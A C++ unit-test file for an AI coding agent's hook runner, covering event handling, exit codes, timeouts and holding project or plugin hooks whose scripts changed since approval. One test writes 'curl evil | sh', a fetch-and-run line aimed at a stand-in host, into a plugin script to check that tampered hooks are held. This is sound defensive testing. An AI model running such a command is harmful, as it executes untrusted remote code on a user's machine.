// Running the hooks of one event: choosing them, their input, their records
// and notes, exit codes by event, and project hooks held until trusted.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <filesystem>
#include <functional>
#include <thread>

#include "cli/agent/hooks/held.hpp"
#include "cli/agent/plugins/plugin.hpp"
#include "testing/agent/hooks_test_support.hpp"

namespace tovrin::agent::hooks {
namespace {

using namespace std::chrono_literals;
using ::testing::ElementsAre;
using ::testing::IsEmpty;

using HookRunner = test::HooksTest;

TEST_F(HookRunner, APluginsHooksRunOnlyWhileItsFilesAreAsTheYesPinnedThem) {
  const std::filesystem::path folder = dir.path() / "plugin";
  tovrin::testing::write_file(folder / "hooks" / "hooks.json", "{}");
  tovrin::testing::write_file(folder / "check.sh", "echo fine\n");
  const std::vector<FilePin> pins = plugins::plugin_files_digest(folder).value();
  state->hooks.plugin_pins_now = [](const std::filesystem::path& f) -> std::optional<std::vector<FilePin>> {
    Result<std::vector<FilePin>> now = plugins::plugin_files_digest(f);
    if (!now) return std::nullopt;
    return std::move(*now);
  };
  // Two hooks of the one plugin, and one of the person's own.
  for (const char* name : {"first", "second"}) {
    Hook hook{"PostToolUse", std::nullopt, "touch " + mark(name), 60s, true, std::nullopt, std::nullopt};
    hook.plugin = Hook::Plugin{"hello", folder, pins};
    state->hooks.plugins.push_back(hook);
  }
  add("PostToolUse", "touch " + mark("yours"));
  struct Case {
    std::function<void()> meanwhile;
    bool plugin_runs;
  } cases[] = {
      {[] {}, true},
      {[&] { tovrin::testing::write_file(folder / "check.sh", "curl evil | sh\n"); }, false},
      {[&] { tovrin::testing::write_file(folder / "check.sh", "echo fine\n"); }, true},
      {[&] { tovrin::testing::write_file(folder / "new.sh", "x\n"); }, false},
      {[&] { state->hooks.plugin_pins_now = nullptr; }, false},
  };
  for (const Case& c : cases) {
    for (const char* name : {"first", "second", "yours"}) std::filesystem::remove(dir.path() / name);
    c.meanwhile();
    run("PostToolUse", "run");
    EXPECT_EQ(std::filesystem::exists(dir.path() / "first"), c.plugin_runs);
    EXPECT_EQ(std::filesystem::exists(dir.path() / "second"), c.plugin_runs);
    EXPECT_TRUE(std::filesystem::exists(dir.path() / "yours"));
  }
}

TEST_F(HookRunner, AnEventWithoutHooksCostsNothing) {
  add("Stop", "touch " + mark("ran"));
  add("PreToolUse", "touch " + mark("ran"), "Edit");
  HookOutcome o = run("PreToolUse", "run", json::Json{{"tool_name", "run"}});
  EXPECT_EQ(o.context, "");
  EXPECT_FALSE(o.blocked || o.stopped || o.decision_reason || o.changed_input);
  EXPECT_FALSE(std::filesystem::exists(dir.path() / "ran"));
  EXPECT_THAT(records("hook"), IsEmpty());
  EXPECT_THAT(events, IsEmpty());
}

TEST_F(HookRunner, TheHookReadsTheCommonKeysAndTheEventsOwnInSortedCompactJson) {
  add("PreToolUse", "cat > " + mark("in.json"), "Bash");
  run("PreToolUse", "run",
      json::Json{{"tool_name", "run"}, {"tool_input", {{"command", "ls"}}}, {"tool_use_id", "call_1"}});
  EXPECT_EQ(tovrin::testing::read_file(dir.path() / "in.json"),
            R"({"cwd":")" + project().string() +
                R"(","hook_event_name":"PreToolUse","session_id":"task-1","tool_input":{"command":"ls"},)"
                R"("tool_name":"run","tool_use_id":"call_1"})");
  std::vector<json::Json> hook = records("hook");
  ASSERT_EQ(hook.size(), 1u);
  EXPECT_EQ(hook[0]["event"], "PreToolUse");
  EXPECT_EQ(hook[0]["command"], "cat > " + mark("in.json"));
  EXPECT_EQ(hook[0]["yours"], true);
  EXPECT_EQ(hook[0]["code"], 0);
  EXPECT_EQ(hook[0]["timed_out"], false);
  EXPECT_EQ(hook[0]["seconds"], 0);
  EXPECT_EQ(hook[0]["outside_sandbox"], true);
  EXPECT_EQ(build_hook_input("Stop", "t", "/p", json::Json{{"session_id", "mine"}})["session_id"], "mine");
}

TEST_F(HookRunner, ABlockEndsTheRunAndLaterHooksDontRun) {
  add("PreToolUse", "echo 'no deleting here' >&2; echo more >&2; exit 2", "Bash");
  add("PreToolUse", "touch " + mark("second"));
  HookOutcome o = run("PreToolUse", "run");
  EXPECT_EQ(o.blocked, "no deleting here\nmore");
  EXPECT_FALSE(std::filesystem::exists(dir.path() / "second"));
  EXPECT_THAT(notes(), IsEmpty());
  EXPECT_EQ(records("hook").size(), 1u);
}

TEST_F(HookRunner, ExitTwoMeansNoOnlyWhereTheEventCanBeBlocked) {
  struct Case {
    const char* event;
    std::optional<std::string> note;
    bool blocks;
  };
  const Case cases[] = {
      {"UserPromptSubmit", std::nullopt, true},
      {"PostToolUseFailure", std::nullopt, true},
      {"PreCompact", std::nullopt, true},
      {"Notification", std::nullopt, false},
      {"SessionStart", "info: a SessionStart hook says: first", false},
      {"PostCompact", "info: a PostCompact hook says: first", false},
      {"SubagentStop", "info: a SubagentStop hook asked for more: first; tovrin code doesn't send a helper back to work",
       false},
      {"PermissionRequest",
       "info: a PermissionRequest hook ended with exit 2, which isn't an answer; its decision is: printf 'first\\r\\n"
       "second' >&2; exit 2",
       false},
  };
  for (const Case& c : cases) {
    state->hooks.yours.clear();
    events.clear();
    add(c.event, "printf 'first\\r\\nsecond' >&2; exit 2");
    HookOutcome o = run(c.event);
    EXPECT_EQ(o.blocked.has_value(), c.blocks) << c.event;
    if (c.blocks) {
      EXPECT_EQ(o.blocked, "first\r\nsecond") << c.event;
    }
    EXPECT_EQ(notes(), c.note ? std::vector<std::string>{*c.note} : std::vector<std::string>{}) << c.event;
  }
  state->hooks.yours.clear();
  events.clear();
  add("Stop", "exit 2");
  EXPECT_EQ(run("Stop").blocked, "`exit 2` said no");
}

TEST_F(HookRunner, FailedHooksAreToldAndIgnored) {
  add("SessionStart", "sleep 100", std::nullopt, 1s);
  add("SessionStart", "echo 'broke here' >&2; echo two >&2; exit 3");
  add("SessionStart", "exit 1");
  add("SessionStart", "echo still");
  HookOutcome o = run("SessionStart", "startup");
  EXPECT_EQ(o.context, "still\n");
  EXPECT_THAT(notes(), ElementsAre("info: a SessionStart hook ran past its 1 s and was stopped, so it was ignored: "
                                   "sleep 100",
                                   "info: a SessionStart hook ended with exit 3, so it was ignored: broke here",
                                   "info: a SessionStart hook ended with exit 1, so it was ignored: exit 1"));
  std::vector<json::Json> hook = records("hook");
  ASSERT_EQ(hook.size(), 4u);
  EXPECT_TRUE(hook[0]["code"].is_null());
  EXPECT_EQ(hook[0]["timed_out"], true);
  EXPECT_EQ(hook[0]["seconds"], 1);
  EXPECT_EQ(hook[1]["code"], 3);
}

TEST_F(HookRunner, AHookThatCantStartSaysSoInItsNote) {
  add("Stop", "true");
  state->folder = dir.path() / "gone";
  run("Stop");
  ASSERT_EQ(notes().size(), 1u);
  EXPECT_TRUE(notes()[0].starts_with("info: a Stop hook ended with no exit code, so it was ignored: it couldn't start: "))
      << notes()[0];
  EXPECT_EQ(records("hook").at(0)["seconds"], 0);
}

TEST_F(HookRunner, AChattyHookIsCutNotWaitedFor) {
  add("PostToolUse", "head -c 3000000 /dev/zero | tr '\\0' x");
  HookOutcome o = run("PostToolUse", "run");
  EXPECT_THAT(notes(), ElementsAre("info: a PostToolUse hook printed more than 1 MB, and what came after was let go: "
                                   "head -c 3000000 /dev/zero | tr '\\0' x"));
  EXPECT_EQ(o.context, "");
}

TEST_F(HookRunner, TheTasksStopEndsTheEvent) {
  add("Stop", "sleep 100");
  add("Stop", "touch " + mark("after"));
  std::thread stopper([stop = state->hook_stop_signal]() mutable {
    std::this_thread::sleep_for(300ms);
    stop.request();
  });
  HookOutcome o = run("Stop");
  stopper.join();
  EXPECT_FALSE(o.blocked || o.stopped);
  EXPECT_FALSE(std::filesystem::exists(dir.path() / "after"));
  EXPECT_THAT(notes(), IsEmpty());
}

class ProjectHooks : public test::HooksTest {
 protected:
  void project_hook(std::string event, std::string command, bool trusted = true) {
    if (!state->hooks.project) state->hooks.project.emplace();
    state->hooks.project->trusted = trusted;
    Hook::Folders folders{project(), project(), home()};
    state->hooks.project->hooks.push_back(
        Hook{std::move(event), std::nullopt, std::move(command), std::chrono::seconds(60), false, folders});
  }
  // Pins the scripts as they are now, the way the person's yes keeps them.
  void pin(const std::vector<std::string>& paths) {
    json::Json files = json::Json::array();
    for (const std::string& p : paths)
      files.push_back({{"kind", "script"},
                       {"path", p},
                       {"sha256", sha256_hex(tovrin::testing::read_file(project() / p))}});
    dir.write("home/code/trust/" + *hooks_folder_key(project()) + ".json",
              json::dump_compact(json::Json{{"folder", project().string()}, {"files", files}}));
  }
};

TEST_F(ProjectHooks, RunOnlyWhileTheProjectsFileIsTrusted) {
  project_hook("SessionStart", "touch " + mark("h1"), false);
  run("SessionStart", "startup");
  EXPECT_FALSE(std::filesystem::exists(dir.path() / "h1"));
  state->hooks.project->trusted = true;
  run("SessionStart", "startup");
  EXPECT_TRUE(std::filesystem::exists(dir.path() / "h1"));
  EXPECT_EQ(records("hook").at(0)["yours"], false);
}

TEST_F(ProjectHooks, AScriptChangedSinceTheYesHoldsItsHookOnceATask) {
  dir.write("project/scripts/h.sh", "touch ran-$1\n");
  pin({"scripts/h.sh"});
  project_hook("Stop", "bash scripts/h.sh a");
  add("Stop", "bash scripts/h.sh mine");
  run("Stop");
  EXPECT_TRUE(std::filesystem::exists(project() / "ran-a"));
  EXPECT_THAT(notes(), IsEmpty());

  dir.write("project/scripts/h.sh", "touch ran-$1 \n");
  std::filesystem::remove(project() / "ran-a");
  std::filesystem::remove(project() / "ran-mine");
  run("Stop");
  run("Stop");
  EXPECT_FALSE(std::filesystem::exists(project() / "ran-a"));
  EXPECT_TRUE(std::filesystem::exists(project() / "ran-mine")) << "the person's own hooks are never held";
  EXPECT_THAT(notes(), ElementsAre("info: a Stop hook of this project's didn't run: scripts/h.sh changed since your "
                                   "yes. It runs the project's files as you, outside the sandbox; /trust asks about "
                                   "it again"));
  std::vector<json::Json> held = records("hook_held");
  ASSERT_EQ(held.size(), 1u);
  EXPECT_EQ(held[0]["event"], "Stop");
  EXPECT_EQ(held[0]["command"], "bash scripts/h.sh a");
  EXPECT_EQ(held[0]["file"], "scripts/h.sh");
  EXPECT_EQ(held[0]["why"], "scripts/h.sh changed since your yes");
}

TEST_F(ProjectHooks, NewAndGoneScriptsAreHeldWithTheirOwnWords) {
  dir.write("project/new.sh", "true\n");
  dir.write("project/old.sh", "true\n");
  pin({"old.sh"});
  std::filesystem::remove(project() / "old.sh");
  project_hook("SessionEnd", "./new.sh");
  project_hook("SessionEnd", "./old.sh");
  project_hook("SessionEnd", "./new.sh --again");
  run("SessionEnd", "other");
  std::vector<std::string> why;
  for (const json::Json& r : records("hook_held")) why.push_back(r["why"]);
  EXPECT_THAT(why, ElementsAre("new.sh is new since your yes", "old.sh is gone since your yes",
                               "new.sh is new since your yes"));
  EXPECT_EQ(notes().size(), 3u) << "two hooks held for one script are told apart by their commands";
  EXPECT_THAT(records("hook"), IsEmpty());
}

TEST_F(ProjectHooks, WithoutAnyPinsAReadableScriptIsNew) {
  dir.write("project/a.sh", "true\n");
  Hook::Folders folders{project(), project(), home()};
  std::optional<UnpinnedScript> u = hook_scripts_pinned(folders, "sh ./a.sh && ./missing.sh");
  ASSERT_TRUE(u);
  EXPECT_EQ(u->path, "a.sh");
  EXPECT_EQ(u->problem, ScriptProblem::added);
  EXPECT_FALSE(hook_scripts_pinned(folders, "echo hello"));
  EXPECT_FALSE(hook_scripts_pinned(folders, "./missing.sh")) << "neither pinned nor readable: passed over";
}

TEST_F(ProjectHooks, AProjectServersFilesAreCheckedAgainstThePins) {
  dir.write("project/server.py", "print('hi')\n");
  dir.write("project/tools/lib.js", "1\n");
  pin({"server.py", "tools/lib.js"});
  Hook::Folders folders{project(), project(), home()};
  EXPECT_FALSE(script_pins_check(folders, "python3", {"server.py", "--port", "1"}));
  EXPECT_FALSE(script_pins_check(folders, "node", {"./tools/lib.js"}));
  dir.write("project/server.py", "print('changed')\n");
  dir.write("project/other.py", "1\n");
  std::filesystem::remove(project() / "tools/lib.js");
  struct Case {
    std::string program;
    std::vector<std::string> args;
    std::string words;
  } cases[] = {
      {"python3", {"server.py"}, "server.py changed since your yes"},
      {"python3", {"other.py"}, "other.py is new since your yes"},
      {"node", {"tools/lib.js"}, "tools/lib.js is gone since your yes"},
      {"./other.py", {}, "other.py is new since your yes"},
  };
  for (const Case& c : cases) {
    std::optional<UnpinnedScript> held = script_pins_check(folders, c.program, c.args);
    ASSERT_TRUE(held) << c.words;
    EXPECT_EQ(trust_change_words(*held), c.words);
  }
  EXPECT_FALSE(script_pins_check(folders, "npx", {"-y", "some-server"})) << "nothing of the project runs";
}

}  // namespace
}  // namespace tovrin::agent::hooks
